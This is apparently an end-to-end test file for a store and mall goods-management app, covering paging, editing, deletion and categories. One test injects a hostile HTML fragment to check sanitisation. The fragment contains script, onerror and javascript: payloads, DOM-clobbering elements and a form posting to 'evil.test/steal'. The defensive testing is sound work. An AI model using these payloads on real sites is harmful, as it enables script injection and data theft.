import type { BrowserContext, Page, Request } from "playwright-core";
import { afterAll, afterEach, beforeAll, describe, expect, it } from "vitest";
import { PAIRED_PRINTER } from "../../server/modules/bluetooth";
import { screen, signIn, startStack, toasts, type Stack } from "./harness";

let stack: Stack;
beforeAll(async () => {
  stack = await startStack();
});
afterAll(async () => {
  await stack?.stop();
});
const contexts: BrowserContext[] = [];
afterEach(async () => {
  for (const c of contexts.splice(0)) await c.close();
});

const WAIT = { timeout: 8000 };
// a one-pixel PNG
const PICTURE = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==", "base64");

type ListPage = "goodslist" | "mall/goodslist";

interface GoodsPage {
  page: Page;
  list: ListPage;
  /** The page parameter of every list request so far. */
  listCalls(): string[];
  /** Every request the app sent, by path under index.php/. */
  requests: Array<{ path: string; request: Request }>;
}

/** Signs in with the reachable printer saved and opens the goods list from the home menu; its first page is shown. */
async function openGoods(login: string, list: ListPage, prepared?: BrowserContext): Promise<GoodsPage> {
  const context = prepared ?? (await stack.newContext({ bleId: PAIRED_PRINTER }));
  contexts.push(context);
  const page = await stack.openApp(context);
  const requests: GoodsPage["requests"] = [];
  page.on("request", (request) => {
    const url = new URL(request.url());
    if (url.pathname.startsWith("/index.php/")) requests.push({ path: url.pathname.slice("/index.php/".length), request });
  });
  await signIn(page, login);
  await screen(page, "message").locator('.nav-entry[data-page="index"]').click();
  await screen(page, "index").locator(`.menu-entry[data-page="${list}"]`).click();
  await expect.poll(() => rows(page, list).count(), WAIT).toBeGreaterThan(0);
  const listCalls = () => requests.filter((r) => r.path.endsWith("/getgoodsList")).map((r) => new URL(r.request.url()).searchParams.get("page")!);
  return { page, list, listCalls, requests };
}

const rows = (page: Page, list: ListPage) => screen(page, list).locator(".goods-row");
const rowOf = (page: Page, list: ListPage, uuid: string) => screen(page, list).locator(`.goods-row[data-uuid="${uuid}"]`);
const footer = (page: Page, list: ListPage) => screen(page, list).locator(".pull-footer");
const lineOf = (page: Page, list: ListPage, uuid: string) => rowOf(page, list, uuid).locator(".goods-line").textContent();
const toastTexts = (page: Page) => toasts(page).allTextContents();
const stored = (uuid: string) => stack.sim(`/sim/goods/${uuid}`) as Promise<Record<string, unknown>>;
const uuidAt = (page: Page, list: ListPage, i: number) => rows(page, list).nth(i).getAttribute("data-uuid") as Promise<string>;
/** The form-encoded body of the last request to `path`, pair by pair. */
const bodyOf = (g: GoodsPage, path: string) => [...new URLSearchParams(g.requests.filter((r) => r.path === path).at(-1)?.request.postData() ?? "")];

/** A pull-up by the mouse wheel at the end of the list. */
async function pullUp(page: Page, list: ListPage): Promise<void> {
  const box = (await screen(page, list).locator(".goods-list").boundingBox())!;
  await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
  await page.mouse.wheel(0, 50_000);
}

/** Turns a switch of the visible editor to `on`. */
async function setSwitch(page: Page, editor: string, field: string, on: boolean): Promise<void> {
  const control = screen(page, editor).locator(`[data-field="${field}"] [role="switch"]`);
  if ((await control.getAttribute("aria-checked")) !== String(on)) await control.click();
  await expect.poll(() => control.getAttribute("aria-checked")).toBe(String(on));
}

describe("store goods list", () => {
  it("keeps paging open after a page of exactly 8 and ends it on the empty page after", async () => {
    const g = await openGoods("demo-store", "goodslist");
    const { page } = g;
    expect(await rows(page, "goodslist").count()).toBe(8);
    expect(await footer(page, "goodslist").textContent()).toBe("上拉加载更多");
    expect(await rows(page, "goodslist").first().locator(".goods-line").textContent()).toMatch(/^￥\d+\.\d\d(在售|停售)、(推荐|不推荐)$/);
    await pullUp(page, "goodslist");
    await expect.poll(() => footer(page, "goodslist").textContent(), WAIT).toBe("正在加载...");
    await expect.poll(() => rows(page, "goodslist").count(), WAIT).toBe(16);
    await expect.poll(() => footer(page, "goodslist").textContent(), WAIT).toBe("上拉加载更多");
    await pullUp(page, "goodslist");
    await expect.poll(() => footer(page, "goodslist").textContent(), WAIT).toBe("没有更多数据了");
    await pullUp(page, "goodslist");
    await page.waitForTimeout(1800);
    expect(g.listCalls()).toEqual(["0", "1", "2"]);
    expect(await rows(page, "goodslist").count()).toBe(16);
  });

  it("rewrites the edited row in the app's wording, with a picture uploaded on the way", async () => {
    const g = await openGoods("demo-shop", "goodslist");
    const { page } = g;
    const [first, second] = [await uuidAt(page, "goodslist", 0), await uuidAt(page, "goodslist", 1)];
    const untouched = await lineOf(page, "goodslist", second);

    await rowOf(page, "goodslist", first).locator('[data-run="edit"]').click();
    const editor = screen(page, "editgoods");
    await expect.poll(() => editor.locator('input[name="goods_name"]').inputValue(), WAIT).not.toBe("");
    const chooser = page.waitForEvent("filechooser");
    await editor.locator(".goods-picture").click();
    await (await chooser).setFiles({ name: "goods.png", mimeType: "image/png", buffer: PICTURE });
    await expect.poll(() => editor.locator(".goods-picture img").getAttribute("src"), WAIT).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/uploads\/[0-9a-f]{32}\.png$/);
    const address = await editor.locator(".goods-picture img").getAttribute("src");
    await editor.locator('input[name="goods_name"]').fill("黑麦吐司");
    await editor.locator('input[name="price"]').fill("19.9");
    await setSwitch(page, "editgoods", "is_on_sale", false);
    await setSwitch(page, "editgoods", "is_recommend", true);
    await editor.locator(".form-save").click();
    await expect.poll(() => toastTexts(page), WAIT).toContain("保存成功");
    await screen(page, "goodslist").waitFor();
    expect(await rowOf(page, "goodslist", first).locator(".goods-title").textContent()).toBe("黑麦吐司");
    expect(await lineOf(page, "goodslist", first)).toBe("￥19.9已下架、已推荐");
    expect(await stored(first)).toMatchObject({ goods_name: "黑麦吐司", price: "19.9", is_on_sale: 0, is_recommend: 1, original_img: address });

    // left by the back key without saving: the loaded values, in the app's wording
    await rowOf(page, "goodslist", second).locator('[data-run="edit"]').click();
    await expect.poll(() => screen(page, "editgoods").locator('input[name="goods_name"]').inputValue(), WAIT).not.toBe("");
    await setSwitch(page, "editgoods", "is_on_sale", false);
    await page.goBack();
    await screen(page, "goodslist").waitFor();
    const loaded = await stored(second);
    expect(await lineOf(page, "goodslist", second)).toBe(`￥${String(loaded.price)}${loaded.is_on_sale === 1 ? "已上架" : "已下架"}、${loaded.is_recommend === 1 ? "已推荐" : "未推荐"}`);
    expect(untouched).toMatch(/在售|停售/);
    expect(g.listCalls()).toEqual(["0"]);
  });

  it("reloads from the first page when the add screen is left by back, and after an add", async () => {
    const g = await openGoods("demo-shop", "goodslist");
    const { page } = g;
    await screen(page, "goodslist").locator('[data-page="addgoods"]').click();
    await screen(page, "addgoods").waitFor();
    await page.goBack();
    await expect.poll(g.listCalls, WAIT).toEqual(["0", "0"]);

    await screen(page, "goodslist").locator('[data-page="addgoods"]').click();
    const add = screen(page, "addgoods");
    await add.locator('input[name="goods_name"]').fill("肉松小贝");
    await add.locator('input[name="price"]').fill("6.5");
    await setSwitch(page, "addgoods", "is_on_sale", true);
    await add.locator(".form-save").click();
    await expect.poll(() => toastTexts(page), WAIT).toContain("添加成功");
    await expect.poll(() => rows(page, "goodslist").first().locator(".goods-title").textContent(), WAIT).toBe("肉松小贝");
    expect(await rows(page, "goodslist").first().locator(".goods-line").textContent()).toBe("￥6.5在售、不推荐");
    expect(g.listCalls()).toEqual(["0", "0", "0"]);
  });

  it("asks before deleting and removes the row only once the service has answered", async () => {
    const g = await openGoods("demo-shop", "goodslist");
    const { page } = g;
    const uuid = await uuidAt(page, "goodslist", 2);
    let release = () => {};
    const held = new Promise<void>((r) => (release = r));
    await page.route("**/Api/Android/deleteGood?**", async (route) => {
      await held;
      await route.continue();
    });
    await rowOf(page, "goodslist", uuid).locator('[data-run="delete"]').click();
    const dialog = page.locator(".dlg");
    await expect.poll(() => dialog.locator(".dlg-title").textContent(), WAIT).toBe("提示");
    expect([await dialog.locator(".dlg-text").textContent(), await dialog.locator(".dlg-btn").allTextContents()]).toEqual(["确认要删除吗？", ["否", "是"]]);
    await dialog.locator(".dlg-btn", { hasText: "否" }).click();
    await rowOf(page, "goodslist", uuid).locator('[data-run="delete"]').click();
    await page.locator(".dlg .dlg-btn", { hasText: "是" }).click();
    await expect.poll(() => g.requests.filter((r) => r.path === "Api/Android/deleteGood").length, WAIT).toBe(1);
    await page.waitForTimeout(300);
    expect(await rowOf(page, "goodslist", uuid).count()).toBe(1);
    release();
    await expect.poll(() => rowOf(page, "goodslist", uuid).count(), WAIT).toBe(0);
    expect(await stored(uuid)).toEqual({ status: 0, msg: "not found" });
    expect(await toastTexts(page)).not.toContain("删除成功");
  });

  it("shows a new category in the category list and in the editor's picker, and saves it as cat_id", async () => {
    const g = await openGoods("demo-shop", "goodslist");
    const { page } = g;
    await screen(page, "goodslist").locator('[data-page="catelist"]').click();
    const cats = screen(page, "catelist");
    await expect.poll(() => cats.locator(".cate-row").count(), WAIT).toBeGreaterThan(0);
    await cats.locator(".cate-add").click();
    await cats.locator(".cate-name").fill("节日限定礼盒");
    await cats.locator(".cate-menu .dlg-btn", { hasText: "确定" }).click();
    await expect.poll(() => cats.locator(".cate-row .goods-title").allTextContents(), WAIT).toContain("节日限定礼盒");
    const catUuid = (await cats.locator(".cate-row", { hasText: "节日限定礼盒" }).getAttribute("data-uuid"))!;
    await cats.locator(".tb-back").click();

    await screen(page, "goodslist").locator('[data-page="addgoods"]').click();
    const add = screen(page, "addgoods");
    await add.locator('input[name="goods_name"]').fill("月饼礼盒");
    await add.locator('input[name="price"]').fill("168");
    // the picker opens once the categories are in; while it is open the form behind is inert, so click only when it is not
    await expect.poll(async () => {
      if ((await page.locator(".picker-item").count()) === 0) await add.locator(".form-category").click({ timeout: 2000 });
      return page.locator(".picker-item").allTextContents();
    }, WAIT).toContain("节日限定礼盒");
    await page.locator(".picker-item", { hasText: "节日限定礼盒" }).click();
    await page.locator(".picker-ok").click();
    await expect.poll(() => add.locator('input[name="cname"]').inputValue()).toBe("节日限定礼盒");
    await add.locator(".form-save").click();
    await expect.poll(() => rows(page, "goodslist").first().locator(".goods-title").textContent(), WAIT).toBe("月饼礼盒");
    expect(await stored(await uuidAt(page, "goodslist", 0))).toMatchObject({ cat_id: catUuid });
  });
});

describe("mall goods editor", () => {
  /** Opens the editor of a mall item: the one whose fragment has a field named name, or the first. */
  async function openEditor(which: "named" | "first", context?: BrowserContext) {
    const g = await openGoods("demo-mall", "mall/goodslist", context);
    const list = screen(g.page, "mall/goodslist");
    const row = which === "named" ? list.locator(".goods-row", { hasText: "特级初榨橄榄油" }) : list.locator(".goods-row").first();
    const uuid = (await row.getAttribute("data-uuid"))!;
    await row.locator('[data-run="edit"]').click();
    const editor = screen(g.page, "mall/editgoods");
    await expect.poll(() => editor.locator(".field-fragment input").count(), WAIT).toBeGreaterThan(0);
    return { ...g, uuid, editor };
  }

  it("saves the whole form pair by pair: values exact, the field named name kept, an unticked checkbox and both switches off", async () => {
    const g = await openEditor("named");
    const { page, editor, uuid } = g;
    const sn = String((await stored(uuid)).goods_sn);
    await editor.locator('input[name="goods_name"]').fill(`橄榄油 "特级" \\ 1L`);
    await editor.locator('input[name="price"]').fill("88");
    await setSwitch(page, "mall/editgoods", "on_sale", false);
    await setSwitch(page, "mall/editgoods", "recommend", false);
    await editor.locator('input[name="free_shipping"]').check();
    await editor.locator('input[name="invoice"]').uncheck();
    await editor.locator('input[name="delivery"][value="express"]').check();
    await editor.locator('.field-fragment input[name="name"]').fill(`1L "玻璃瓶" \\ 装`);
    await editor.locator(".form-save").click();
    await expect.poll(() => toastTexts(page), WAIT).toContain("保存成功");
    expect(bodyOf(g, "Mall/Android/saveGoods")).toEqual([
      ["params[goods_name]", `橄榄油 "特级" \\ 1L`],
      ["params[uuid]", uuid],
      ["params[price]", "88"],
      ["params[on_sale]", "0"],
      ["params[recommend]", "0"],
      ["params[free_shipping]", "1"],
      ["params[delivery]", "express"],
      ["params[goods_sn]", sn],
      ["params[name]", `1L "玻璃瓶" \\ 装`],
      ["token", expect.any(String)],
    ]);
    expect(await stored(uuid)).toMatchObject({ goods_name: `橄榄油 "特级" \\ 1L`, shop_price: "88", is_on_sale: 0, is_recommend: 0, free_shipping: 1, invoice: 0, delivery: "express", spec_name: `1L "玻璃瓶" \\ 装` });
    await screen(page, "mall/goodslist").waitFor();
    expect(await lineOf(page, "mall/goodslist", uuid)).toBe("￥88已下架、未推荐");
  });

  it("runs nothing of a hostile fragment, shadows none of the app's lookups and sends only its input pairs", async () => {
    const hostile =
      `<script>window.__pwned = "script"</script><img src="/nope.png" onerror="window.__pwned = 'onerror'">` +
      `<a id="bad" href="javascript:window.__pwned='link'">点我</a><img name="getElementById" src="/nope.png"><p id="probe">假的</p>` +
      `<form action="https://evil.test/steal" method="post" name="forms"><input type="hidden" name="action" value="steal">` +
      `<input type="text" name="submit" value="x"><button type="submit" formaction="javascript:window.__pwned='button'">提交</button></form>`;
    const context = await stack.newContext({ bleId: PAIRED_PRINTER });
    await context.route("**/Mall/Android/getGoods", async (route) => {
      const answer = (await (await route.fetch()).json()) as { return_array: { str: string } };
      answer.return_array.str = hostile;
      await route.fulfill({ json: answer });
    });
    const outside: string[] = [];
    context.on("request", (r) => {
      if (new URL(r.url()).hostname !== "127.0.0.1") outside.push(r.url());
    });
    const g = await openEditor("first", context);
    const { page, editor } = g;
    const dialogs: string[] = [];
    page.on("dialog", (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    await editor.locator(".field-fragment").getByText("点我").click();
    await editor.locator(".field-fragment").getByText("提交").click().catch(() => undefined);
    await editor.locator('.field-fragment input[name="submit"]').press("Enter");
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => [(window as { __pwned?: string }).__pwned, typeof document.getElementById, "probe" in window])).toEqual([undefined, "function", false]);
    expect(await editor.locator(".field-fragment script, .field-fragment form, .field-fragment [onerror], .field-fragment [href], .field-fragment [id]").count()).toBe(0);
    await editor.locator(".form-save").click();
    // the service misses its own fields and refuses; what matters is what was sent
    await expect.poll(() => toastTexts(page), WAIT).toContain("请选择配送方式");
    expect(bodyOf(g, "Mall/Android/saveGoods").map(([k]) => k)).toEqual([
      "params[goods_name]",
      "params[uuid]",
      "params[price]",
      "params[on_sale]",
      "params[recommend]",
      "params[action]",
      "params[submit]",
      "token",
    ]);
    expect([dialogs, outside]).toEqual([[], []]);
  });

  it("cannot save when its load failed, and leaves the row as it was", async () => {
    const g = await openGoods("demo-booking", "mall/goodslist");
    const { page } = g;
    const uuid = await uuidAt(page, "mall/goodslist", 0);
    const line = await lineOf(page, "mall/goodslist", uuid);
    await page.route("**/Mall/Android/getGoods", (route) => route.abort("connectionreset"));
    await rowOf(page, "mall/goodslist", uuid).locator('[data-run="edit"]').click();
    const editor = screen(page, "mall/editgoods");
    await expect.poll(() => g.requests.filter((r) => r.path === "Mall/Android/getGoods").length, WAIT).toBe(1);
    await page.waitForTimeout(300);
    expect(await editor.locator(".form-save").isDisabled()).toBe(true);
    await editor.locator(".form-save").click({ force: true });
    await page.waitForTimeout(300);
    expect(g.requests.filter((r) => r.path === "Mall/Android/saveGoods")).toEqual([]);
    await editor.locator(".tb-back").click();
    await screen(page, "mall/goodslist").waitFor();
    expect(await lineOf(page, "mall/goodslist", uuid)).toBe(line);
  });
});
